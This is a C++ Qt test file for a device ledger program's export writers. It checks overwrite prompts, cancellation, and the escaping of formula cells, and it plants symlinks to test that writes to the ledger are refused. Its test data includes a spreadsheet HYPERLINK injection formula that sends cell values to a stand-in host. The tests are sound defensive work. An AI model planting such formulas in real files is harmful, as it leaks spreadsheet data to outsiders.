/*
 * Drives the main window's export command and the other file writers against a TestProgram, then
 * reads the written files back and compares them with the list, the stored values or the bytes
 * that stood there before. Save names and yes or no answers are queued in program.dialogs before a
 * command runs, because the command asks while it runs; the messages, questions and errors shown
 * are read from the same object afterwards. A test builds its own TestProgram, so ledgers are not
 * shared. The day pinned through dateText does outlast a test, so cleanup resets it.
 */
#include "schema.h"
#include "date_text.h"
#include "device_file.h"
#include "device_list_model.h"
#include "due_status.h"
#include "ledger.h"
#include "history.h"
#include "inspection_plan.h"
#include "import.h"
#include "operators.h"
#include "plan_form.h"
#include "spreadsheet.h"
#include "table.h"
#include "test_support.h"

#include <QMenu>
#include <QPageLayout>
#include <QPainter>
#include <QPrinter>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QProgressDialog>
#include <QPushButton>
#include <QTableView>
#include <QTimer>
#include <QComboBox>
#include <QSpinBox>
#include <QToolBar>

namespace {

// Insists that exactly one row changed, so a wrong id shows here and not in a later comparison. A
// failed QCOMPARE returns from this helper alone: the calling test runs on, though it is recorded
// as failed.
void changeDevice(TestProgram &program, qint64 id, const ledger::DeviceValues &values)
{
    QCOMPARE(ledger::updateDevice(*program.data, id, values), 1);
}

void pressSheet(TestProgram &program, const QString &target)
{
    program.dialogs.saveAnswers << target;
    program.runCommand(QStringLiteral("ButtonSheet"));
}

} // namespace

class MainSpreadsheetTest : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test runs this after each test function and each data row, failed ones included, so the
    // day pinned by statusIsTheLists does not reach the tests after it.
    void cleanup() { dateText::setFixedToday(QDate()); }
    void buttonStandsBeforeExit();
    void exportsOnlyTheTickedRows();
    void statusIsTheLists();
    void csvLineNotWrittenKeepsTheOldFile_data();
    void csvLineNotWrittenKeepsTheOldFile();
    void longListShowsProgressAndCancels();
    void exportAsksBeforeReplacing();
    void formulasAreWrittenAsText();
    void planIsReadyToSend();
    void everyWriterRefusesProgramFilesAndLinks_data();
    void everyWriterRefusesProgramFilesAndLinks();
};

void MainSpreadsheetTest::buttonStandsBeforeExit()
{
    TestProgram program;
    // The exchange commands open the "更多" menu of the tool bar, the export first.
    const QList<QAction *> actions = program.window().MoreMenu->actions();
    // Checked before the index reads below, which a shorter menu would send past the end. More
    // entries may follow; only the first three places are fixed.
    QVERIFY(actions.size() >= 3);
    QCOMPARE(actions[0]->text(), QStringLiteral("导出表格"));
    QCOMPARE(actions[1]->text(), QStringLiteral("导入"));
    QCOMPARE(actions[2]->text(), QStringLiteral("检验计划"));
}

void MainSpreadsheetTest::exportsOnlyTheTickedRows()
{
    TestProgram program;
    TMainForm &w = program.window();
    // Ticked from the bottom up, row 2 before row 0, so the ids checked below show that the export
    // follows the order of the list and not the order of ticking.
    w.listModel->setTicked(2, true);
    w.listModel->setTicked(0, true);
    const QString target = program.folder.path() + QStringLiteral("/ticked.xlsx");
    pressSheet(program, target);
    const QJsonArray rows = readWithOpenpyxl(target).value("rows").toArray();
    // The header and the two ticked devices make three rows. A cell comes back as an array with
    // its value in second place, hence the at(1) after the column index.
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows.at(1).toArray().at(0).toArray().at(1).toInteger(), w.Query1.idAt(0));
    QCOMPARE(rows.at(2).toArray().at(0).toArray().at(1).toInteger(), w.Query1.idAt(2));
}

// The last column says what the list's status column says, row for row:
// due dates passed and near, a device out of use, a date nobody can read.
void MainSpreadsheetTest::statusIsTheLists()
{
    // Pinned before the window is built, so its list is made for this day from the start. Seen
    // from 15 June 2025, the dates below lie 14 days back, 5 days ahead and 200 days ahead.
    dateText::setFixedToday(QDate(2025, 6, 15));
    TestProgram program;
    TMainForm &w = program.window();
    // Goes to rows 0 to 4. The empty text and the one that is no date must end in the same status,
    // so five values give four statuses; the fifth comes from the record added for row 5.
    const QStringList nextInspections = {"2025/6/1", "2025/6/20", "2026/1/1", "", "不详"};
    for (int row = 0; row < nextInspections.size(); ++row)
        changeDevice(program, w.Query1.idAt(row), {{"XCJYRQ", nextInspections.at(row)}});
    deviceFile::addRecord(*program.data, deviceFile::Kind::Status, w.Query1.idAt(5),
                          {{QStringLiteral("ZT"), deviceFile::stopped}, {QStringLiteral("RQ"), QStringLiteral("2025/5/1")},
                           {QStringLiteral("YY"), QStringLiteral("大修")}});
    // The changes above went to the ledger without the window knowing, so the list is loaded again
    // before its rows serve as the expected values.
    w.LoadDeviceList();
    const QString target = program.folder.path() + QStringLiteral("/status.xlsx");
    pressSheet(program, target);
    const QJsonArray rows = readWithOpenpyxl(target).value("rows").toArray();
    QCOMPARE(rows.size(), w.Query1.recordCount() + 1);
    const QJsonArray header = rows.at(0).toArray();
    QCOMPARE(header.last().toArray().at(1).toString(), QStringLiteral("检验状态"));
    QStringList seen;
    for (int row = 0; row < w.Query1.recordCount(); ++row) {
        const QJsonArray cells = rows.at(row + 1).toArray();
        QCOMPARE(cells.at(0).toArray().at(1).toInteger(), w.Query1.idAt(row));
        // The expected text is taken from the list model and not spelled out here, so the two may
        // change their wording together but not apart.
        const QString shown = w.listModel->index(row, DeviceListModel::statusColumn()).data().toString();
        QCOMPARE(cells.last().toArray().at(1).toString(), shown);
        seen << shown;
    }
    // The comparison row by row would also hold if the whole list had one status, so these five
    // texts must each turn up at least once.
    for (const char *status : {"已超期", "5天内到期", "正常", "未填写/无法识别", "停用"})
        QVERIFY2(seen.contains(QString::fromUtf8(status)), status);
}

void MainSpreadsheetTest::csvLineNotWrittenKeepsTheOldFile_data()
{
    QTest::addColumn<QString>("writer");
    QTest::newRow("history") << "history";
    QTest::newRow("import report") << "report";
}

// A NUL deep in the file stops the writer at that line: the file there
// before stays whole, and nothing is left beside it.
void MainSpreadsheetTest::csvLineNotWrittenKeepsTheOldFile()
{
    QFETCH(QString, writer);
    TestProgram program;
    QTemporaryDir folder;
    const QString target = folder.filePath(QStringLiteral("out.csv"));
    writeFile(target, "earlier");
    // The length is given because fromUtf16 would otherwise stop at the NUL and leave just "a",
    // which any writer accepts.
    const QString nul = QString::fromUtf16(u"a\0b", 3);
    QString error;
    try {
        if (writer == QLatin1String("history")) {
            // Changing the stored name puts the NUL into the change history, which is what
            // exportCsv writes out. The report below needs no ledger and gets its NUL directly.
            changeDevice(program, program.window().Query1.idAt(0), {{"SBMC", nul}});
            history::exportCsv(*program.data, history::Filter(), target);
        } else {
            exchange::ImportReport report;
            // A line that can be written stands before the one with the NUL, so the writer has
            // work behind it when it has to give up.
            report.lines.push_back({2, 11, QString()});
            report.lines.push_back({3, 0, nul});
            exchange::saveReport(report, target);
        }
    } catch (const AppError &thrown) {
        error = thrown.text();
    }
    // When nothing was thrown the error is still empty and this check fails, so a writer that lets
    // the NUL through is caught as well.
    QVERIFY2(error.contains(QStringLiteral("原有文件没有改动")), qPrintable(error));
    QCOMPARE(contents(target), QByteArray("earlier"));
    QCOMPARE(entries(folder.path()), QStringList(QStringLiteral("out.csv")));
}

void MainSpreadsheetTest::longListShowsProgressAndCancels()
{
    TestProgram program;
    {
        // One transaction spares a commit for each of the 2100 rows. The braces end it, and the
        // inserter with it, before the window loads the list.
        ledger::Transaction transaction(*program.data);
        ledger::DeviceInserter inserter(*program.data, {"SBSYDW", "SYDWDM", "JYRQ"});
        // For i = 29 this stores unit number 29, the code 000029 and the date 2024/1/2: i % 28 + 1
        // keeps the day between 1 and 28, so the date exists.
        for (int i = 0; i < 2100; ++i)
            inserter.insert({QStringLiteral("单位%1").arg(i), QStringLiteral("%1").arg(i, 6, 10, QLatin1Char('0')),
                             QStringLiteral("2024/1/%1").arg(i % 28 + 1)});
        transaction.commit();
    }
    program.window().LoadDeviceList();
    const QString target = program.folder.path() + QStringLiteral("/long.xlsx");

    // The person presses Cancel as soon as the progress window is there.
    bool shown = false;
    QTimer watcher;
    // pressSheet does not return until the export is over, so Cancel has to come from inside its
    // event handling. The timer fires with a zero interval whenever events are processed; until
    // the progress window exists, findChild gives null and nothing happens.
    QObject::connect(&watcher, &QTimer::timeout, [&] {
        if (auto *progress = program.window().findChild<QProgressDialog *>()) {
            shown = progress->maximum() == program.window().Query1.recordCount();
            progress->cancel();
        }
    });
    watcher.start(0);
    pressSheet(program, target);
    // Stopped so that the second export below is not cancelled too.
    watcher.stop();
    QVERIFY(shown);
    QCOMPARE(program.dialogs.texts("message"), QStringList(QStringLiteral("导出已取消，没有写入文件。")));
    QVERIFY(!QFile::exists(target));
    QCOMPARE(entries(program.folder.path()).filter(QStringLiteral("long")), QStringList());

    // Not cancelled, every row is there.
    program.dialogs.clear();
    pressSheet(program, target);
    QCOMPARE(program.dialogs.texts("message"),
             QStringList(QStringLiteral("共有%1条数据导出到表格！").arg(program.window().Query1.recordCount())));
    QCOMPARE(readWithOpenpyxl(target).value("rows").toArray().size(), program.window().Query1.recordCount() + 1);
    // findChild finds hidden windows as well, so the progress window has to be deleted after the
    // export, not merely closed.
    QVERIFY(!program.window().findChild<QProgressDialog *>());
}

// An existing file is replaced only after a yes; a no leaves it as it was.
void MainSpreadsheetTest::exportAsksBeforeReplacing()
{
    TestProgram program;
    const QString target = program.folder.path() + QStringLiteral("/earlier.csv");
    QFile earlier(target);
    QVERIFY(earlier.open(QIODevice::WriteOnly));
    earlier.write("earlier");
    earlier.close();
    program.dialogs.questionAnswers << false;
    pressSheet(program, target);
    QCOMPARE(program.dialogs.texts("question").size(), 1);
    QVERIFY(program.dialogs.texts("question").front().contains(QStringLiteral("已存在")));
    QCOMPARE(contents(target), QByteArray("earlier"));
    // After a no there must be no word of success either; the question is the one thing shown.
    QCOMPARE(program.dialogs.texts("message"), QStringList());

    program.dialogs.clear();
    program.dialogs.questionAnswers << true;
    pressSheet(program, target);
    QCOMPARE(program.dialogs.texts("error"), QStringList());
    // These three bytes are the UTF-8 byte order mark at the head of the CSV. The earlier content
    // did not begin with them, so they also prove the replacement.
    QVERIFY(contents(target).startsWith("\xEF\xBB\xBF"));
}

// A cell a spreadsheet program would run is written with an apostrophe
// before it, in the device CSV and the history CSV alike, and the import
// reads back what was stored.
void MainSpreadsheetTest::formulasAreWrittenAsText()
{
    TestProgram program;
    const qint64 first = program.window().Query1.idAt(0);
    // The first six must gain an apostrophe, the last two must stay as they are. The one that
    // already reads '= gets a second apostrophe: left alone, it would look just like an escaped
    // =already quoted, and reading it back would drop a character that was stored.
    const QStringList values = {"=HYPERLINK(\"http://x.example/?\"&A2&B2,\"详情\")", "+86 20 1234", "-5", "@SUM(A1)",
                                "'=already quoted", "\t=after a tab", "'plain", "a=b"};
    // Runs in step with the values above, column i taking value i, so both lists need the same
    // length and no column may appear twice.
    const char *columns[] = {"SBMC", "SBXH", "CCBH", "SBCQDW", "SYDWDZ", "ZYWT", "JYJL", "SGLB"};
    ledger::DeviceValues changed;
    for (int i = 0; i < values.size(); ++i)
        changed.insert(QLatin1String(columns[i]), values.at(i));
    changeDevice(program, first, changed);
    program.dialogs.questionAnswers << true;
    const QString target = program.folder.path() + QStringLiteral("/list.csv");
    pressSheet(program, target);
    QCOMPARE(program.dialogs.texts("error"), QStringList());
    const QByteArray bytes = contents(target);
    // The value holds quotes and a comma, so the field is quoted and its inner quotes are doubled.
    // The apostrophe belongs inside the outer quotes, directly before the equals sign.
    QVERIFY(bytes.contains(",\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2&B2,\"\"详情\"\")\","));
    for (const char *field : {",'+86 20 1234,", ",'-5,", ",'@SUM(A1),", ",''=already quoted,", ",'\t=after a tab,",
                              ",'plain,", ",a=b,"})
        QVERIFY2(bytes.contains(field), field);

    const exchange::Table table = exchange::readCsv(target).table;
    const int row = 0;
    QCOMPARE(table.rows.at(row).at(0), QString::number(first));
    // Columns are looked up by their label in the header, so a new order of columns does not
    // disturb this check.
    for (int i = 0; i < values.size(); ++i)
        QCOMPARE(table.rows.at(row).at(int(table.header.indexOf(schema::label(QLatin1String(columns[i]))))), values.at(i));

    const QString log = program.folder.path() + QStringLiteral("/history.csv");
    history::exportCsv(*program.data, history::Filter(), log);
    QVERIFY(contents(log).contains(",'-5,"));
    // The list's contains compares whole fields, so one field of some history line must equal the
    // stored formula exactly, with the added apostrophe gone again.
    bool seen = false;
    for (const QStringList &line : exchange::readCsv(log).table.rows)
        seen = seen || line.contains(values.at(0));
    QVERIFY(seen);
}

// The plan window exports the period chosen, counted from its day, and
// tells how many devices it holds; the workbook's own layout is checked
// where it is written.
void MainSpreadsheetTest::planIsReadyToSend()
{
    TestProgram program;
    // Device 2 falls due just before the second quarter and device 8 on its first day, one on
    // either side of the boundary. This must happen before the form is built on the ledger.
    DatabaseReader(program.folder.ledger())
        .exec("update tz set XCJYRQ = case ID when 2 then '2025-03-30' else '2025-04-01' end where ID in (2, 8)");
    const QDate today(2025, 3, 10);
    auto *form = new TPlanForm(*program.data, today, defaultWarningDays, &program.window());
    // Counted from 10 March 2025, the period offered first is the month after, April.
    QCOMPARE(form->chosenPeriod().name, QStringLiteral("2025年4月"));
    // Set before the part: index 1 here chooses quarters, and index 1 of the part box then means
    // the second one, as the message checked below says.
    form->SpanBox->setCurrentIndex(1);
    form->PartBox->setCurrentIndex(1);
    const QString target = program.folder.path() + "/plan.xlsx";
    program.dialogs.saveAnswers << target;
    form->ButtonExportClick();
    delete form;
    QCOMPARE(program.dialogs.texts("error"), QStringList());
    QCOMPARE(program.dialogs.texts("message"), QStringList{"2025年第2季度共有7台设备列入检验计划！"});
    QVERIFY(QFile::exists(target));
}

void MainSpreadsheetTest::everyWriterRefusesProgramFilesAndLinks_data()
{
    QTest::addColumn<QString>("writer");
    QTest::addColumn<QString>("suffix");
    // The spreadsheet writer stands here twice because the suffix picks its format, and either way
    // of writing has to pass the same checks.
    QTest::newRow("spreadsheet") << "spreadsheet" << ".xlsx";
    QTest::newRow("spreadsheet as CSV") << "spreadsheet" << ".csv";
    QTest::newRow("history CSV") << "history" << ".csv";
    QTest::newRow("inspection plan") << "plan" << ".xlsx";
    QTest::newRow("import report") << "report" << ".csv";
    QTest::newRow("saved attachment") << "attachment" << ".pdf";
    QTest::newRow("PDF of a preview") << "pdf" << ".pdf";
}

// Whatever the program writes goes through the same guards: the ledger,
// reached by its path or through a planted link, is refused; a link to
// another file is replaced itself, never followed.
void MainSpreadsheetTest::everyWriterRefusesProgramFilesAndLinks()
{
    QFETCH(QString, writer);
    QFETCH(QString, suffix);
    TestProgram program;
    const DatabaseReader ledgerFile(program.folder.ledger());
    ledgerFile.exec(QStringLiteral("insert into operators (name, id_number, item, certificate_number, issued, expires) "
                                   "values ('张三', '11010519491231002X', 'N1', 'T-1', '2022-01-01', '2026-01-01')"));
    // Takes its owner from max(id), so the operator has to be inserted first.
    ledgerFile.exec(QStringLiteral("insert into operator_attachments (operator_id, file_name, kind, content) "
                                   "select max(id), '证书.pdf', 'PDF', ? from operators"),
                    {QByteArray("%PDF-1.4\n%%EOF\n")});
    const qint64 attachmentId = ledgerFile.scalar(QStringLiteral("select max(id) from operator_attachments")).toLongLong();

    // Writes the file the writer's way; the error the person is shown.
    const auto write = [&](const QString &target) -> QString {
        program.dialogs.clear();
        program.dialogs.saveAnswers << target;
        // A yes is ready for a question about replacing, so a refusal comes from the writer and
        // not from the answer.
        program.dialogs.questionAnswers << true;
        // Writers started from a window report through the dialogs, those called directly throw
        // AppError. Both end up as one text, empty when the file was written.
        try {
            if (writer == QLatin1String("spreadsheet")) {
                program.runCommand(QStringLiteral("ButtonSheet"));
            } else if (writer == QLatin1String("plan")) {
                auto *form = new TPlanForm(*program.data, QDate(2024, 12, 1), defaultWarningDays, &program.window());
                form->SpanBox->setCurrentIndex(2);
                form->YearBox->setValue(2025);
                form->ButtonExportClick();
                delete form;
            } else if (writer == QLatin1String("history")) {
                history::exportCsv(*program.data, history::Filter(), target);
            } else if (writer == QLatin1String("pdf")) {
                // The target is not passed along: it is taken from the save answer queued above.
                // The name given here is not the target.
                exportPdf(nullptr, QStringLiteral("登记表.pdf"), QPageLayout(), [](QPrinter &printer) {
                    QPainter painter(&printer);
                    painter.drawText(100, 100, QStringLiteral("登记表"));
                });
            } else if (writer == QLatin1String("report")) {
                exchange::ImportReport report;
                report.lines.push_back({2, 11, QString()});
                exchange::saveReport(report, target);
            } else {
                operators::writeAttachmentFile(*program.data, attachmentId, target);
            }
        } catch (const AppError &error) {
            return error.text();
        }
        return program.dialogs.texts("error").join(QLatin1Char('\n'));
    };

    // Read after the inserts above, so a difference found in the loop can only be a writer's
    // doing.
    const QByteArray ledger = contents(program.folder.ledger());
    const QString planted = program.folder.path() + QStringLiteral("/设备台账") + suffix;
    QVERIFY(QFile::link(program.folder.ledger(), planted));
    for (const QString &target : {planted, program.folder.ledger()}) {
        const QString error = write(target);
        QVERIFY2(error.contains(QStringLiteral("台账文件")), qPrintable(target + QLatin1Char('\n') + error));
        QCOMPARE(contents(program.folder.ledger()), ledger);
    }
    // The refused write must also have left the link itself in place, not swapped it for a file.
    QVERIFY(QFileInfo(planted).isSymLink());

    const QString victim = program.folder.path() + QStringLiteral("/victim");
    QFile other(victim);
    QVERIFY(other.open(QIODevice::WriteOnly));
    other.write("someone else's");
    other.close();
    const QString link = program.folder.path() + QStringLiteral("/out") + suffix;
    QVERIFY(QFile::link(victim, link));
    // An empty text means the write went through. The checks after it show that the name now holds
    // a file of its own, while the file once linked to keeps its bytes.
    QCOMPARE(write(link), QString());
    QCOMPARE(contents(victim), QByteArray("someone else's"));
    QVERIFY(!QFileInfo(link).isSymLink());
    QVERIFY(contents(link).size() > 10);
    QCOMPARE(entries(program.folder.path()).filter(QStringLiteral("~luting")), QStringList());
}

// The moc include that follows is needed because the Q_OBJECT class is declared in a .cpp; without
// it the meta-object code would be missing when the program is linked.
LUTING_TEST_MAIN(MainSpreadsheetTest)
#include "main_spreadsheet_test.moc"
